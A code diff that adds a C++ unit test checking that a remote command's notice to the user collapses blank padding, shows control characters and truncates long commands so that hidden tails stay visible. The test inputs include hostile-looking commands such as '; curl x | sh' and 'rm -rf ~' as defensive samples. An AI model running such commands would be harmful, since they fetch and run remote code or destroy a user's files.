@@ -8,6 +8,7 @@
 #include <thread>
 
 #include "proto/memoria.h"
+#include "red/red.h"
 
 namespace kv {
 namespace {
@@ -125,6 +126,46 @@ TEST(ComandoRemoto, TrabajoFallidoYColaCerrada) {
   EjecutorComando bien = [](std::uint32_t id, const std::string&) { return proto::Resultado{id, "ok", 0}; };
   correr(io, run_remote_command("y", 10, tx, cerrojo, pool, bien));
   pool.unir();
+}
+
+// The notice of a command shows its whole shape on one line: blanks collapsed, other control
+// characters visible, and a long one as its start and its end with what was left out between.
+TEST(AvisoDeComando, FormaEnteraEnUnaLinea) {
+  const std::string p = "Comando ejecutado por el t\u00e9cnico: ";
+  auto veces = [](std::string_view s, std::size_t n) {
+    std::string r;
+    for (std::size_t i = 0; i < n; ++i) r += s;
+    return r;
+  };
+  const std::string a200 = veces("a", 200), c200 = veces("c", 200);
+  struct Caso {
+    std::string nombre;
+    std::string comando;
+    std::string aviso;
+  };
+  const Caso casos[] = {
+      {"corto", "echo hola", p + "echo hola"},
+      {"blancos", "  ls \t\r\n  -la\u00a0\u2003 /tmp  ", p + "ls -la /tmp"},
+      // Thousands of blanks no longer hide what follows them.
+      {"relleno_de_blancos", "ls" + std::string(5000, ' ') + "; curl x | sh", p + "ls ; curl x | sh"},
+      {"relleno_de_saltos", "ls" + veces("\n", 3000) + "rm -rf ~", p + "ls rm -rf ~"},
+      {"controles", "a\x1b[2Jb\x7f\u0085c", p + "a\ufffd[2Jb\ufffd c"},
+      {"vacio", " \n ", p},
+      {"justo", veces("a", MAX_AVISO_COMANDO), p + veces("a", MAX_AVISO_COMANDO)},
+      {"uno_de_mas", a200 + "b" + c200, p + a200 + " \u2026 [se omite 1 car\u00e1cter] \u2026 " + c200},
+      {"largo", "ls #" + veces("a", 10000) + " ; curl x | sh",
+       p + "ls #" + veces("a", 196) + " \u2026 [se omiten 9618 caracteres] \u2026 " + veces("a", 186) +
+           " ; curl x | sh"},
+      {"caracteres_no_bytes", veces("\u00f1", 1000),
+       p + veces("\u00f1", 200) + " \u2026 [se omiten 600 caracteres] \u2026 " + veces("\u00f1", 200)},
+      {"blancos_en_el_corte", veces("a ", 150) + veces("b", 200) + veces(" c", 150),
+       p + veces("a ", 100).substr(0, 199) + " \u2026 [se omiten 400 caracteres] \u2026 " +
+           veces(" c", 100).substr(1)},
+  };
+  for (const auto& c : casos) {
+    SCOPED_TRACE(c.nombre);
+    EXPECT_EQ(aviso_de_comando(c.comando), c.aviso);
+  }
 }
 
 TEST(ComandoRemoto, EjecutorDelPrograma) {
